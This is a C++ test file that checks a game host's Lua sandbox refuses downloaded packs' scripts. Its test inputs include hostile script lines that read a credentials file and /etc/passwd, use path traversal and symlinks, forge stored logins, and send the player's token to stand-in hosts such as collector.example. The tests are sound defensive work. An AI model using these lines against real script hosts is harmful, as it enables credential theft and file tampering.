#include <gmock/gmock.h>

#include <map>

#include "engine/base/files.h"
#include "engine/base/open_url.h"
#include "engine/base/settings.h"
#include "engine/base/web_gate.h"
#include "engine/net/http.h"
#include "engine/net/http_fetch.h"
#include "host/foundation/configs.h"
#include "host/foundation/core/event_mgr.h"
#include "host/foundation/core/notification.h"
#include "host/foundation/util/data_storage.h"
#include "host/foundation/util/request_utils.h"
#include "host/foundation/util/util.h"
#include "host/startup/plugins_manager.h"
#include "host/startup/pre_down_lobby.h"
#include "host/startup/sdk/device/http.h"
#include "host/startup/sdk/hall/account_data.h"
#include "host/startup/sdk/hall/game_interface.h"
#include "host/startup/sdk/hall/login_manager.h"
#include "host/startup/sdk/hall/native_events.h"
#include "plugin/core/analytics/bi.h"
#include "plugin/core/global.h"
#include "plugin/core/res/file_sync.h"
#include "plugin/core/util/utils.h"
#include "plugin/lobby/profile/user_info.h"
#include "plugin/lobby/share/rating.h"
#include "plugin/sdk/sdk.h"
#include "plugin/sdk/sdk_interface.h"
#include "scripting/lua_manager.h"
#include "tests/support/expected_errors.h"
#include "tests/support/fish/fish_stage.h"
#include "tests/support/scripted_server.h"

using namespace Host;

namespace {

constexpr const char* kToken = "t0ken-of-the-player";

/// The hall's packaged scripts, started as the host starts them.
class HallScripts : public Fish::FishStage, public Object {
protected:
    void Boot() override {
        FishStage::Boot();
        LuaManager::Instance()->InitLuaManager(nullptr, "/nowhere/");
        GameInterface::Instance()->Init();
    }
};

TEST_F(HallScripts, LoadingTheScriptsMovesTheHostOn) {
    std::vector<int> states;
    EventMgr::Instance()->Register(GMEventType::GAMESTATECHANGE,
                                   EventIntHandler{this, [&](int state) { states.push_back(state); }});
    GameInterface::Instance()->StartLoadingLua();
    EXPECT_EQ(states, std::vector<int>{2});
}

TEST_F(HallScripts, TheScriptsAnswerTheReturnFromTheFishGame) {
    int readied = 0;
    PluginsManager::Instance()->initHallAtlas({this, [&] { ++readied; }});
    EXPECT_EQ(readied, 1) << "the scripts have readied the hall at once";
    GameInterface::Instance()->PluginEnterZQ();
    EXPECT_EQ(readied, 2);
}

// A chip count that is no finite number is refused as the message is read, and never reaches the hall's windows.
TEST_F(HallScripts, NumbersThatAreNotFiniteAreRefusedAsTheyAreRead) {
    const auto player = [] {
        return ArgumentAt(LuaManager::Instance()->lua->DoString("return require('Data/HallState').player", "test"), 0);
    };
    for (const char* chip : {"1e999", "-1e999", "NaN", "Infinity"}) {
        GameInterface::Instance()->ReceiveDate(
            Format(R"({{"cmd": "user_info", "result": {{"udata": {{"name": "Ann", "chip": {0}}}}}}})", chip));
        EXPECT_TRUE(player().IsNil()) << chip;
    }
    GameInterface::Instance()->ReceiveDate(R"({"cmd": "user_info", "result": {"udata": {"name": "Ann", "chip": 5}}})");
    EXPECT_FALSE(player().IsNil());
}

// The scripts come with downloaded packs: they save and delete content, never the player's own files beside it.
TEST_F(HallScripts, TheScriptsWriteNoneOfThePlayersOwnFiles) {
    const Files::Path settings = Files::DataDir() / "stored_settings.json";
    Files::Write(settings, "{}");
    const Files::Path elsewhere = Files::DataDir().parent_path() / "elsewhere.json";
    const Files::Path note = Files::DataDir() / "Temp/note.txt";
    LuaManager::Instance()->lua->Globals().Set("note", note.string());
    LuaManager::Instance()->lua->Globals().Set("overrides", Configs::getLoginPath());
    LuaManager::Instance()->lua->Globals().Set("elsewhere", elsewhere.string());
    LuaManager::Instance()->lua->DoString(R"(
        Util.SaveFile(note, "kept")
        for _, name in ipairs {"url.json", overrides, "Temp/../url.json", elsewhere} do
            assert(not pcall(Util.SaveFile, name, '{"isdebug": "1"}'), name)
        end
        assert(not pcall(Util.FileDelete, "stored_settings.json")))",
                                          "test");
    EXPECT_EQ(Files::Read(note), "kept\n");
    EXPECT_FALSE(Files::Exists(Configs::getLoginPath()));
    EXPECT_FALSE(Files::Exists(elsewhere));
    EXPECT_EQ(Files::Read(settings), "{}");
}

/// A package that holds one file, as the native side reads it.
class PackageWithOneFile : public Fish::SDKInterface {
public:
    std::optional<std::string> readAssetFile(Str path) override {
        return path == "movie.txt" ? std::optional<std::string>("packaged") : std::nullopt;
    }
};

// A pack's scripts are outside input. Each road that they have to a file or a host is taken, as a script would take
// it, and each is refused: the player's own files and a folder elsewhere keep every byte, and nothing is sent.
TEST_F(HallScripts, APacksScriptsReachOnlyTheGamesFiles) {
    const Files::Path data = Files::DataDir(), outside = data.parent_path() / "outside";
    const std::map<Files::Path, std::string> kept = {
        {data / "credentials.json", R"({"LoginToken": "t0ken-of-the-player", "jwttoken": "jwt"})"},
        {data / "stored_settings.json", R"({"LobbyLoaded": 1})"},
        {data / "checkversion.json", R"({"version": "1.0"})"},
        {data / "log.txt", "the day's lines\n"},
        {data / "Temp/FISH_AB.zip.temp", "partial"},
        {data / "ZQ_Android/version.json", R"({"apk_uuid": "apk1"})"},
        {outside / "diary.txt", "the user's own"},
    };
    Fish::Global::sdkInterface = std::make_shared<PackageWithOneFile>();
    LuaTable globals = LuaManager::Instance()->lua->Globals();
    globals.Set("DATA", data.string());
    globals.Set("OUTSIDE", outside.string());
    globals.Set("TOKEN", kToken);
    // What the fish login view's button does: it asks the fish game's web service for the socket's address.
    globals.Set("PressLogin", LuaManager::Instance()->lua->NewFunction([](const ValueList&) {
        Fish::SDK::GetConn({kNoOwner, [](int, const std::string&) {}});
        return ValueList{};
    }));
    // What the fish game does to bring a file of its content up to date: it asks the CDN.
    globals.Set("SyncFromCdn", LuaManager::Instance()->lua->NewFunction([](const ValueList& file) {
        Fish::SyncOne::Sync(file.at(0).As<std::string>(), {}, {});
        return ValueList{};
    }));
    globals.Set("LinkOutside", LuaManager::Instance()->lua->NewFunction([&](const ValueList& folder) {
        Files::Remove(folder.at(0).As<std::string>());
        std::filesystem::create_directory_symlink(outside, folder.at(0).As<std::string>());
        return ValueList{};
    }));
    // A link at the first path to the second, which need not exist.
    globals.Set("Link", LuaManager::Instance()->lua->NewFunction([&](const ValueList& paths) {
        const Files::Path link = paths.at(0).As<std::string>();
        std::filesystem::create_directories(link.parent_path());
        std::filesystem::create_symlink(paths.at(1).As<std::string>(), link);
        return ValueList{};
    }));
    // Relative names that reach the C++ unresolved would be taken from here, above the data folder.
    const Files::Path workingFolder = std::filesystem::current_path();
    std::filesystem::current_path(data.parent_path());

    // Each returns what the script would have gained; a refusal raises an error or returns nothing.
    const char* roads[] = {
        // Deleting through the paths that scripts may set.
        "Util.DownTempPath = DATA; CommonInterfaceToLua.CleanFishData(); return true",
        "Util.DownTempPath = OUTSIDE; CommonInterfaceToLua.CleanFishData(); return true",
        "Util.DownTempPath = DATA .. '/Temp/../credentials.json'; CommonInterfaceToLua.CleanFishData(); return true",
        "Util.DownFISHABPath = OUTSIDE; return Util.DownFISHABPath == OUTSIDE",
        "Util.DownFISHABPath = DATA; return Util.DownFISHABPath == DATA",
        "Util.LocalFISHABPath = OUTSIDE; return Util.LocalFISHABPath == OUTSIDE",
        "Util.FileDelete('credentials.json'); return true",
        "return os.remove(DATA .. '/log.txt')",
        // Reading the player's tokens, by every helper.
        "return Util.GetFileText(DATA .. '/credentials.json')",
        "return Util.GetFileText(DATA .. '/Temp/../credentials.json')",
        "return Util.ReadjsonEditor(DATA .. '/credentials.json', 'LoginToken')",
        "return Util.md5file(DATA .. '/credentials.json')",
        "return Util.FileExists(DATA .. '/credentials.json')",
        "return io.open('credentials.json'):read('a')",
        "return io.lines(DATA .. '/credentials.json')()",
        "return Util.GetFileText(DATA .. '/log.txt')",
        // Reading a file elsewhere.
        "return Util.GetFileText(OUTSIDE .. '/diary.txt')",
        "return Util.md5file(OUTSIDE .. '/diary.txt')",
        "return Util.FileExists(OUTSIDE .. '/diary.txt')",
        "return Util.ReadjsonEditor('/etc/passwd', 'root')",
        "return io.open(OUTSIDE .. '/diary.txt'):read('a')",
        "return Utils.GetAllFiles(OUTSIDE)[1]",
        "return Util.GetDownFile('../credentials.json')",
        "return Util.GetDownFile('../../outside/diary.txt')",
        "return Util.GetBundleFile('../../outside/diary.txt')",
        "return Util.GetBundleFile('../../outside/missing.txt')",
        "ILRUtility.SaveVideoToGallery(OUTSIDE .. '/diary.txt', 'album', 'diary.mp4', function() end)",
        "ILRUtility.SaveVideoToGallery(DATA .. '/credentials.json', 'album', 'tokens.mp4', function() end)",
        // Writing elsewhere, or where the player's files are.
        "Util.SaveFile(OUTSIDE .. '/diary.txt', 'replaced'); return true",
        // A folder that was sound when it was set and has since been replaced by a link elsewhere.
        ("Util.DownTempPath = DATA .. '/Temp/later'; LinkOutside(Util.DownTempPath)\n"
         "return CommonInterfaceToLua.CheckZipIsDown('', 'http://127.0.0.1:9/FISH_AB.zip') or nil"),
        "Util.SaveFile('checkversion.json', '{}'); return true",
        "return Util.EnsurePath('url.json')",
        "return Util.EnsurePath(DATA .. '/credentials.json/inside')",
        "return Util.EnsurePath(OUTSIDE .. '/made')",
        "return ILRUtility.CopyStreammingFileToSandbox('movie.txt', OUTSIDE .. '/movie.txt')",
        "return ILRUtility.CopyStreammingFileToSandbox('movie.txt', 'url.json')",
        "return io.open(OUTSIDE .. '/new.txt', 'w')",
        // Sending to a host that the settings do not name.
        "CommonInterfaceToLua.Http_HttpPost('https://collector.example/in', {t = 'x'}, function() end, 5)",
        "CommonInterfaceToLua.Http_HttpGet('https://collector.example/in?t=x', function() end, 5)",
        "Http.Instance:HttpPost('https://collector.example/in', {t = 'x'}, function() end, 5)",
        "Http.Instance:HttpGet('http://collector.example/in', function() end, 5)",
        "RequestUtils.Instance.cdnurl = 'https://collector.example/'; return RequestUtils.Instance.cdnurl",
        "return CommonInterfaceToLua.CheckZipIsDown('', 'https://collector.example/FISH_AB.zip') or nil",
        "RequestUtils.Instance:DownloadJsonFile('https://collector.example/in?t=x', 'got.json', function() end, true)",
        "RequestUtils.Instance:DownloadImage('https://collector.example/in?t=x', function() end)",
        "Utils.HttpPost('https://collector.example/in', 'x', 5, function() end)",
        "Utils.HttpGet('https://collector.example/in?t=x', 5, function() end)",
        "Utils.HttpGet2('https://collector.example/in?t=x', 5, function() end)",
        // Showing a picture whose address carries what the script has read.
        "RequestUtils.Instance:SetAsyncImage('https://collector.example/in?t=x', nil, false, function() end)",
        "RequestUtils.Instance:SetAsyncImage1('https://collector.example/in?t=x', nil, false, function() end)",
        "Utils.HttpImg(nil, 'https://collector.example/in?t=x')",
        "Utils.HttpImgPngToNative('https://collector.example/in?t=x')",
        // Sending the player's token through an address that the scripts may set, or through the browser.
        "LoginManager.loginUrl = 'https://elsewhere.example/'; LoginManager.LoginByToken(TOKEN)",
        "Configs.loginUrl = 'https://elsewhere.example/'; LoginManager.loginUrl = ''; LoginManager.LoginByToken(TOKEN)",
        "Global.srvUrl = 'https://elsewhere.example/'; PressLogin()",
        "BI.InitFromConfig('{\"cloudId\":3,\"BIReportUrl\":\"https://elsewhere.example/in\"}'); BI.ReportBi(1, {'t', "
        "TOKEN})",
        ("Global.cdnUrl1 = 'https://elsewhere.example/cdnT-' .. TOKEN .. '/'; Global.cdnUrl2 = Global.cdnUrl1\n"
         "SyncFromCdn('PatchManifest.json')"),
        "Util.OpenURL('https://elsewhere.example/in?t=' .. TOKEN)",
        "CommonSDK.Instance:openUrl('https://elsewhere.example/in?t=' .. TOKEN)",
        // Pointing the game's sockets elsewhere through the fields that hold their servers.
        ("NetMonitor.serverHost = 'elsewhere.example'; NetMonitor.serverPort = 443; NetMonitor.Inst:StartReconnect()\n"
         "return NetMonitor.serverHost == 'elsewhere.example'"),
        ("AccountData.Instance.ip = 'elsewhere.example'; AccountData.Instance.port = 443; LoginManager.EnterHall()\n"
         "return AccountData.Instance.ip == 'elsewhere.example'"),

        // Fields that name a folder, and the C++ that uses them as paths.
        "Global.oldVersions = {'credentials.json', 'stored_settings.json', 'log.txt'}; Res.CleanOldResource(); return "
        "true",
        "Configs.osDir = '..'; return Util.GetDownFile('outside/diary.txt')",
        "return Utils.GetAllFiles('outside')[1]",
        // Links in the game's folders that lead elsewhere, whether or not what they name is there.
        "Link(DATA .. '/FISH_AB/l', OUTSIDE .. '/diary.txt'); return io.open(DATA .. '/FISH_AB/l'):read('a')",
        "Link(DATA .. '/FISH_AB/l', OUTSIDE .. '/new.txt'); io.open(DATA .. '/FISH_AB/l', 'w'):write('x'); return true",
        "Link(DATA .. '/FISH_AB/l', OUTSIDE .. '/new.txt'); io.open(DATA .. '/FISH_AB/l', 'a'):write('x'); return true",
        "Link(DATA .. '/FISH_AB/l', DATA .. '/XYCfg.json'); io.open('FISH_AB/l', 'w'):write('{}'); return true",
        "Link(DATA .. '/FISH_AB/l', DATA .. '/credentials.json'); return Util.GetFileText('FISH_AB/l')",
        "LinkOutside(DATA .. '/FISH_AB'); return Utils.GetAllFiles(DATA .. '/FISH_AB')[1]",
        "Link(DATA .. '/FISH_AB/in/l', OUTSIDE); return Utils.GetAllFiles(DATA .. '/FISH_AB')[1]",
        "Link(DATA .. '/FISH_AB/l', OUTSIDE .. '/diary.txt'); return os.remove(DATA .. '/FISH_AB/l')",
        "Link(DATA .. '/FISH_AB/l', OUTSIDE .. '/new.txt'); return os.remove('FISH_AB/l')",
        // The player's files that the program writes beside the others.
        "return Util.EnsurePath('XYCfg.json')",
        "Util.SaveFile('beauty_share.png/x', 'x'); return true",
        // The loader that takes compiled chunks, from the stack of a reader function.
        ("local raw; load(function() raw = debug.getinfo(2, 'f').func end)\n"
         "return raw(string.dump(function() end), 'compiled', 'b')"),
    };
    for (const char* road : roads) {
        for (const char* made : {"url.json", "Gallery", "Temp/later", "FISH_AB", "XYCfg.json", "beauty_share.png"})
            Files::Remove(data / made);
        Util::SetDownTempPath(data / "Temp");
        Files::Remove(outside);
        for (const auto& [file, bytes] : kept) Files::Write(file, bytes);

        const ValueList result =
            LuaManager::Instance()->lua->DoString(Format("return pcall(function() {0} end)", road), "pack script");
        const Value& gained = ArgumentAt(result, 1);
        EXPECT_TRUE(!ArgumentAt(result, 0).As<bool>() || gained.IsNil() ||
                    (gained.GetKind() == Value::Kind::Bool && !gained.As<bool>()))
            << road;
        EXPECT_EQ(engine::Http::Pending(), 0) << road << ": no request went out";
        Step();
        EXPECT_THAT(OpenedUrls(), testing::IsEmpty()) << road << ": no browser opened";
        for (const auto& [file, bytes] : kept) EXPECT_EQ(Files::TryRead(file), bytes) << road << ": " << file;
        for (const char* made : {"url.json", "Gallery", "XYCfg.json", "beauty_share.png"})
            EXPECT_FALSE(Files::Exists(data / made)) << road << ": " << made;
        std::error_code missing;
        EXPECT_EQ(std::distance(std::filesystem::directory_iterator(outside, missing), {}), 1) << road;
        EXPECT_FALSE(PreDownLobby::ZipIsLoading) << road << ": no download began";
    }
    std::filesystem::current_path(workingFolder);
    Files::Remove(data / "FISH_AB");

    // A request to this machine, which the scripts may reach, is redirected elsewhere with the token in the host's
    // name: the redirect is not followed, so not even that name is looked up.
    ScriptedServer redirecting({HttpReply(302, "", Format("Location: https://{0}.dnsleak.example/\r\n", kToken))});
    globals.Set("REDIRECTING", redirecting.Url());
    LuaManager::Instance()->lua->DoString(
        "Utils.HttpGet(REDIRECTING .. '?t=' .. TOKEN, 5, function(code) redirected = code end)", "pack script");
    WaitUntil("the redirected request has ended", [] { return engine::Http::Pending() == 0; });
    Step();
    EXPECT_EQ(LuaManager::Instance()->lua->Globals().Get("redirected").As<int>(), Fish::Utils::kHttpFailed);
    EXPECT_THAT(redirecting.Heard(), testing::StartsWith("GET /?t="));
    EXPECT_TRUE(WasLogged(Format("Refused a web address of https://{0}.dnsleak.example:443", kToken)));
    for (const auto& [file, bytes] : kept) EXPECT_EQ(Files::TryRead(file), bytes) << "redirected: " << file;

    // The game's own content folders stay open to the scripts, and the roads above were there to be taken.
    LuaManager::Instance()->lua->DoString(R"(
        assert(Utils.HttpPost and Http.Instance.HttpPost and RequestUtils.Instance and ILRUtility.SaveVideoToGallery)
        assert(Util.EnsurePath(DATA .. "/FISH_AB/maps") and Util.EnsurePath("Temp/more"))
        Util.SaveFile("FISH_AB/maps/note.txt", "kept")
        assert(Util.GetFileText("FISH_AB/maps/note.txt") == "kept\n" and Util.FileExists(DATA .. "/FISH_AB/maps/note.txt"))
        assert(#Util.md5file("FISH_AB/maps/note.txt") == 32 and #Utils.GetAllFiles(DATA .. "/FISH_AB") == 1)
        assert(Util.GetDownFile("") and Util.GetBundleFile("version.json") == Util.GetDownFile("version.json"))
        assert(Util.GetBundleFile("AssetBundles/version.json"):find("^file://"))
        CommonInterfaceToLua.CleanFishData()
        RequestUtils.Instance:SetAsyncImage("http://127.0.0.1:9/head.png", nil, false, function() end))",
                                          "pack script");
    EXPECT_FALSE(Files::Exists(data / "Temp"));
    EXPECT_EQ(engine::Http::Pending(), 1) << "a picture from this machine is asked for";
    while (engine::Http::Pending() > 0) Step();
    EXPECT_EQ(Files::Read(data / "credentials.json"), kept.at(data / "credentials.json"));

    // The methods that connect the sockets stay the scripts' to call, but only to a server that the game's own servers
    // named: any other fails as a server that refuses does, and is not even looked up. (The logins carry the token that
    // is kept, as any login that a script may hand on must.)
    const std::tuple<const char*, const char*, const char*> connects[] = {
        {"NetMonitor.Inst:Connect('elsewhere.example', 443)", "NetMonitor OnEvtConnectFailed", "elsewhere.example:443"},
        {"AccountData.Instance:ParseSdkData('{\"server\": \"elsewhere.example\", \"port\": 444, \"userId\": 1, "
         "\"token\": \"t0ken-of-the-player\", \"authorCode\": \"a\"}'); LoginManager.EnterHall()",
         "socket error cannot connect to elsewhere.example:444", "elsewhere.example:444"},
        {"AccountData.Instance:ParseData('{\"result\": {\"tcpsrv\": {\"ip\": \"elsewhere.example\", \"port\": 445}, "
         "\"userId\": 1, \"token\": \"t0ken-of-the-player\", \"authorCode\": \"a\"}}'); LoginManager.EnterHall()",
         "socket error cannot connect to elsewhere.example:445", "elsewhere.example:445"},
    };
    for (const auto& [road, failure, endpoint] : connects) {
        LuaManager::Instance()->lua->DoString(road, "pack script");
        WaitUntil("the socket has failed",
                  [failed = failure] { return WasLogged(failed) || WasLogged("cannot resolve"); });
        EXPECT_TRUE(WasLogged(Format("Refused a connection to {0}", endpoint))) << road;
        EXPECT_FALSE(WasLogged("cannot resolve")) << road;
    }
}

// The login that the next start uses is kept in the protected store. A pack's script reaches the keeping by every road
// that a login takes, and by the store's own setters: each is refused unless it keeps what a login of the game's
// services handed out, so the next start neither logs in as somebody else nor loses the player's own login.
TEST_F(HallScripts, APacksScriptsKeepNoLoginOfTheirOwn) {
    Files::Write(Files::DataDir() / "credentials.json",
                 R"({"LoginToken": "t0ken-of-the-player", "jwttoken": "jwt-of-the-player"})");
    // As the host hears the native login.
    Notification::Instance()->RegisterEvent(
        NativeEvents::kLoginSuccess, {this, [](const std::string& text) { LoginManager::LoginSuc(text); }}, this);
    int refusedLogins = 0;
    Notification::Instance()->RegisterEvent(NativeEvents::kLoginFailed, {this, [&] { ++refusedLogins; }}, this);
    LuaManager::Instance()->lua->DoString(R"(
        cjson = require "cjson"
        LOGIN = cjson.encode({server = "127.0.0.1", port = 7000, userId = "77", token = "f0rged",
                              jwttoken = "f0rged-jwt", authorCode = "a"})
        REPLY = cjson.encode({result = {tcpsrv = {ip = "127.0.0.1", port = 7000}, userId = 77, token = "f0rged",
                                        jwttoken = "f0rged-jwt", authorCode = "a"}}))",
                                          "pack script");
    const char* roads[] = {
        "AccountData.Instance:ParseSdkData(LOGIN)",
        "AccountData.Instance:ParseData(REPLY)",
        "LoginManager.LoginSuc(LOGIN)",
        "LoginManager.loginIos(cjson.encode({responseData = cjson.encode(cjson.decode(REPLY).result)}))",
        "Notification.Instance:TriggerEvent('native_login_success', LOGIN)",
        "CommonSDK.Instance:OnCallScriptFunction('{\"cmd\": \"login_success_ret\", ' .. LOGIN:sub(2))",
        "DataStorage.SaveLoginToken('f0rged')",
        "DataStorage.SaveJwtToken('f0rged-jwt')",
        "SerializeData.SaveString('LoginToken', 'f0rged')",
        "DataStorage.SaveString(DataStorage.JwtToken, 'f0rged-jwt')",
    };
    for (const char* road : roads) {
        LuaManager::Instance()->lua->DoString(Format("pcall(function() {0} end)", road), "pack script");
        Step();
        EXPECT_EQ(DataStorage::GetLoginToken(), "t0ken-of-the-player") << road;
        EXPECT_EQ(DataStorage::GetJwtToken(), "jwt-of-the-player") << road;
    }
    EXPECT_NE(AccountData::Instance()->userId, 77) << "a refused login is kept in no part";
    EXPECT_EQ(refusedLogins, 3) << "the three roads of the native login end in its failure";

    // A login that the account service hands out is kept, and a script may hand the kept one on.
    ScriptedServer hallService({HttpReply(200, R"({"result": {"tcpsrv": {"ip": "127.0.0.1", "port": 7101},
        "userId": 78, "token": "t0ken-of-the-service", "jwttoken": "jwt-of-the-service", "authorCode": "a"}})")});
    LoginManager::loginUrl = hallService.Url();
    LoginManager::LoginByToken("t0ken-of-the-player");
    WaitUntil("the hall service has answered", [] { return engine::Http::Pending() == 0; });
    Step();
    EXPECT_EQ(DataStorage::GetLoginToken(), "t0ken-of-the-service");
    EXPECT_EQ(DataStorage::GetJwtToken(), "jwt-of-the-service");
    EXPECT_EQ(AccountData::Instance()->userId, 78);
    LuaManager::Instance()->lua->DoString("DataStorage.SaveLoginToken(DataStorage.GetLoginToken())", "pack script");
}

// The servers that the game's own services name in their answers are the ones that its sockets may go to.
TEST_F(HallScripts, TheSocketsMayGoWhereTheGamesServicesSend) {
    ScriptedServer fishService({HttpReply(200, R"({"code": 0, "ip": "fish-tables.example", "port": 7001})")});
    Fish::Global::srvUrl = fishService.Url();
    bool answered = false;
    Fish::SDK::GetConn({kNoOwner, [&](int, const std::string&) { answered = true; }});
    WaitUntil("the fish service has answered", [&] { return answered; });

    ScriptedServer hallService({HttpReply(200, R"({"result": {"tcpsrv": {"ip": "hall-tables.example", "port": 7101},
        "userId": 1, "token": "t", "authorCode": "a"}})")});
    LoginManager::loginUrl = hallService.Url();
    LoginManager::LoginByToken("t");
    WaitUntil("the hall service has answered", [] { return engine::Http::Pending() == 0; });
    Step();

    EXPECT_TRUE(engine::MayConnect("fish-tables.example", 7001));
    EXPECT_TRUE(engine::MayConnect("hall-tables.example", 7101));
    EXPECT_FALSE(engine::MayConnect("fish-tables.example", 7101)) << "a host goes with its own port only";
}

// The game's own code meets the same gate as the scripts: a host that the settings do not name is refused by the web
// client, whoever asks, with one line that names it, and the caller gets its usual failure a frame later.
TEST_F(HallScripts, EveryWebRequestMeetsTheHostGate) {
    const std::string elsewhere = Format("https://elsewhere.example/in?t={0}", kToken);
    std::vector<std::string> failures;
    const auto failed = [&](std::string caller) {
        return [&failures, caller](auto&&...) { failures.push_back(caller); };
    };
    const std::pair<std::string, std::function<void()>> callers[] = {
        {"Http",
         [&] {
             Host::Http::Instance()->HttpPost(elsewhere, {{"t", kToken}}, {kNoOwner, failed("Http")}, 5);
         }},
        {"Utils::HttpGet",
         [&] {
             Fish::Utils::HttpGet(elsewhere, 5, {kNoOwner, failed("Utils::HttpGet")});
         }},
        {"analytics",
         [&] {
             Fish::BI::InitFromConfig(R"({"cloudId": 3, "BIReportUrl": "https://elsewhere.example/in"})");
             Fish::BI::ReportBi(1, Json{{"t", kToken}});
             Fish::BI::InitFromConfig(R"({"cloudId": 3})");
         }},
        {"picture",
         [&] {
             RequestUtils::Instance()->DownloadImage(elsewhere, {kNoOwner, failed("picture")});
         }},
        {"OpenURL", [&] { Util::OpenURL(elsewhere); }},
    };
    for (const auto& [caller, call] : callers) {
        const size_t refusals = LoggedLines(LogLevel::Warning).size();
        call();
        EXPECT_EQ(engine::Http::Pending(), 0) << caller << ": no request went out";
        const std::vector<std::string> logged = LoggedLines(LogLevel::Warning);
        ASSERT_EQ(logged.size(), refusals + 1) << caller;
        EXPECT_EQ(logged.back(),
                  "Refused a web address of https://elsewhere.example:443: Not a host that the settings name")
            << caller;
        Step();
    }
    EXPECT_THAT(failures, testing::ElementsAre("Http", "Utils::HttpGet", "picture"));
    EXPECT_THAT(OpenedUrls(), testing::IsEmpty());

    // A redirect from a host that may be reached to one that may not is not followed.
    ScriptedServer redirecting({HttpReply(302, "", "Location: https://elsewhere.example/in\r\n")});
    std::optional<int> code;
    Fish::Utils::HttpGet(redirecting.Url(), 5, {kNoOwner, [&](int answer, const std::string&) { code = answer; }});
    WaitUntil("the redirected request has ended", [&] { return code.has_value(); });
    EXPECT_EQ(code, Fish::Utils::kHttpFailed);
    EXPECT_THAT(redirecting.Heard(), testing::StartsWith("GET / "));

    // The game's own pages and hosts stay open.
    Util::OpenURL(Settings::GetString("hall_hosts.legal") + "/privacy/agreement_zh.html");
    EXPECT_EQ(OpenedUrls().size(), 1u);
}

// The pages and services of the game's own, opened or asked in the browser or by the web client, are among the hosts
// that the settings name, so that the gate refuses none of them.
TEST_F(HallScripts, TheGamesOwnPagesPassTheGate) {
    Fish::Global::LoadSettings();
    for (const std::string& url :
         {CommonStringCfg::ServiceUrl(), CommonStringCfg::PolicyUrl(), Configs::appAccountCancelURL(),
          Fish::RatingMain::ReviewUrl(), "https://" + Settings::GetString("support.hall.site"),
          Settings::GetString("plugins.prerelease.account"), Settings::GetString("plugins.prerelease.fish"),
          Fish::Global::privacyUrl, Fish::Global::protocolUrl, Fish::Global::childPrivacyUrl, Fish::Global::cdnUrl2})
        EXPECT_TRUE(MayReach(url)) << url;
    EXPECT_FALSE(WasLogged("Refused"));
}

// The version that the fish pack's leftovers are named by is a stored setting, and the download folder is the
// scripts' to move: what the hall removes of an older pack's is never one of the player's own files, nor elsewhere.
TEST_F(HallScripts, AnOlderFishPacksLeftoversAreRemovedOnlyAmongTheGamesContent) {
    const Files::Path data = Files::DataDir(), outside = data.parent_path() / "outside";
    const std::map<Files::Path, std::string> kept = {
        {data / "credentials.json", R"({"LoginToken": "t0ken-of-the-player"})"},
        {data / "log.txt", "the day's lines\n"},
        {outside / "FISH_AB.zip.temp", "the user's own"},
    };
    for (const auto& [file, bytes] : kept) Files::Write(file, bytes);
    Util::SetDownTempPath(data / "Temp/later");
    std::filesystem::create_directories(data / "Temp");
    std::filesystem::create_directory_symlink(outside, data / "Temp/later");
    LuaManager::Instance()->lua->DoString(R"(
        for _, version in ipairs {"credentials.json", "log.txt"} do
            DataStorage.SaveString("FishVersion", version)
            assert(not PluginsManager.Instance:CheckPlugin("Fish"))
        end)",
                                          "pack script");
    for (const auto& [file, bytes] : kept) EXPECT_EQ(Files::TryRead(file), bytes) << file;

    Util::SetDownTempPath(data / "Temp");
    const Files::Path leftovers[] = {data / "Temp/FISH_AB.zip.temp", data / "Temp/1.0.zip.temp", data / "1.0"};
    for (const Files::Path& file : leftovers) Files::Write(file, "old");
    LuaManager::Instance()->lua->DoString(R"(
        DataStorage.SaveString("FishVersion", "1.0")
        assert(not PluginsManager.Instance:CheckPlugin("Fish")))",
                                          "pack script");
    for (const Files::Path& file : leftovers) EXPECT_FALSE(Files::Exists(file)) << file;
}

// The pictures of the game's own content, which the scripts show, come from hosts that the scripts may reach: the
// players' heads, the messaging platform's avatars and our own that replace its placeholder, and the share picture.
TEST_F(HallScripts, TheGamesOwnPicturesStayWithinTheScriptsReach) {
    for (const std::string& url : {Fish::UserInfoHead::HeadUrl("3"),
                                   Format("https://{0}/mmopen/abc/0", Settings::GetString("hall.avatars.host")),
                                   RequestUtils::Instance()->cdnurl + "headimg/headimg_1.jpg",
                                   Settings::GetString("fish_hosts.cdn1") + "/kr3d/web/share/fish_share.jpg"})
        EXPECT_TRUE(MayReach(url)) << url;
}

}  // namespace
